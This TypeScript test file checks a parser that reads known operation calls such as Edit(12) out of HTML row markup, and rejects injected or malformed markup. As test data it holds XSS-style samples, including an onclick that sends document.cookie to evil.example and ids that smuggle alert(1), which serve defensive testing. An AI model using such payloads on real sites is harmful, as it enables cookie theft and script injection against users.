/*
 * Checks which operation calls are read out of a row's markup. The two tables give one markup text
 * per case, the first expecting a single Edit on id 12 and the second an empty result, and a
 * further test reads two operations from one row. The last group takes shared hostile samples,
 * alone and after a genuine link, and expects nothing or just the genuine action.
 */
import { describe, expect, it } from 'vitest';
import { actionsIn } from './row-actions';
import { HOSTILE_MARKUP, hostileFor } from '../testing/hostile-markup';

const edit = (id: string) => [{ name: 'Edit', id }];

describe('actionsIn', () => {
  it.each<[string, string, ReturnType<typeof edit>]>([
    [
      'an icon link with its onclick',
      '<a href="javascript:void(0);" onclick="Edit(12)" class="btn"><i class="fa fa-edit"></i></a>',
      edit('12'),
    ],
    ['a quoted id', `<a onclick="Edit('12')">Edit</a>`, edit('12')],
    ['quotes written as entities', '<a onclick="Edit(&#39;12&#39;)">Edit</a>', edit('12')],
    ['an unquoted attribute', '<button onclick=Edit(12)>Edit</button>', edit('12')],
    ['a javascript: link', '<a href="javascript:Edit(12)">Edit</a>', edit('12')],
    ['"return false" after the call', '<a onclick="Edit(12); return false;">Edit</a>', edit('12')],
    ['upper-case markup', '<A ONCLICK="Edit(12)">Edit</A>', edit('12')],
    ['the same action twice', '<a onclick="Edit(12)">E</a><b onclick="Edit(12)">E</b>', edit('12')],
    // Other handlers on the tag are never run; the known call is still recognised.
    ['another handler beside it', '<a onclick="Edit(12)" onmouseover="steal()">E</a>', edit('12')],
  ])('recognises %s', (_, markup, actions) => {
    expect(actionsIn(markup, ['Edit'])).toEqual(actions);
  });

  // Two things reject the calls here: the pattern must match the whole handler, so extra code, a
  // dot or a second argument fails it, and the matched name must be in the known list, which stops
  // `Delete` and `EditAll`. The remaining cases never yield an `onclick` or `javascript:` value to
  // test.
  it.each([
    [
      'a call with more code after it',
      `<a onclick="Edit(12);fetch('//evil.example/'+document.cookie)">E</a>`,
    ],
    ['code before the call', `<a onclick="steal();Edit(12)">E</a>`],
    ['an unknown operation', '<a onclick="Delete(12)">Delete</a>'],
    ['a name that only starts like a known one', '<a onclick="EditAll(12)">E</a>'],
    ['a method of another object', '<a onclick="window.Edit(12)">E</a>'],
    ['a second argument', `<a onclick="Edit(12, 'x')">E</a>`],
    ['an id that is an expression', '<a onclick="Edit(document.cookie)">E</a>'],
    ['an id with a quote in it', `<a onclick="Edit('12'+alert(1)+'')">E</a>`],
    ['an error handler', '<img src="x" onerror="Edit(12)">'],
    ['a script', '<script>Edit(12)</script>'],
    ['a script holding a tag', `<script>document.write('<a onclick="Edit(12)">')</script>`],
    ['plain text', 'Edit(12)'],
    ['a relative link', '<a href="Edit(12)">E</a>'],
    ['a data attribute', '<a data-onclick="Edit(12)">E</a>'],
    ['a handler inside another attribute', `<a title="x onclick=Edit(12)">E</a>`],
    ['a commented-out link', '<!-- <a onclick="Edit(12)">E</a> -->'],
    ['an empty text', ''],
    ['a broken tag', '<a onclick="Edit(12)'],
  ])('recognises nothing in %s', (_, markup) => {
    expect(actionsIn(markup, ['Edit'])).toEqual([]);
  });

  it('reads several known operations of a row', () => {
    // One id is bare and the other quoted, yet both come out as the string `3`.
    const markup = `<a onclick="EditResell(3)">Edit</a> <a onclick="DeleteResell('3')">Delete</a>`;
    expect(actionsIn(markup, ['EditResell', 'DeleteResell'])).toEqual([
      { name: 'EditResell', id: '3' },
      { name: 'DeleteResell', id: '3' },
    ]);
  });
});

describe('actionsIn and hostile markup', () => {
  const ROW = '7';
  const OURS = `<a onclick="Edit(${ROW})">Edit</a>`;

  it.each(HOSTILE_MARKUP.map((h) => [h.name, hostileFor(h.markup, ROW)]))(
    'recognises no action in %s, and leaves a real one before it as the only one',
    (_, markup) => {
      // The sample is also checked alone because a repeated name and id is reported once: an
      // `Edit(7)` read from it would be hidden behind the genuine one below.
      expect(actionsIn(markup, ['Edit'])).toEqual([]);
      // The genuine link goes first because an unclosed tag or comment can swallow whatever
      // follows it.
      expect(actionsIn(OURS + markup, ['Edit'])).toEqual(edit(ROW));
    },
  );
});
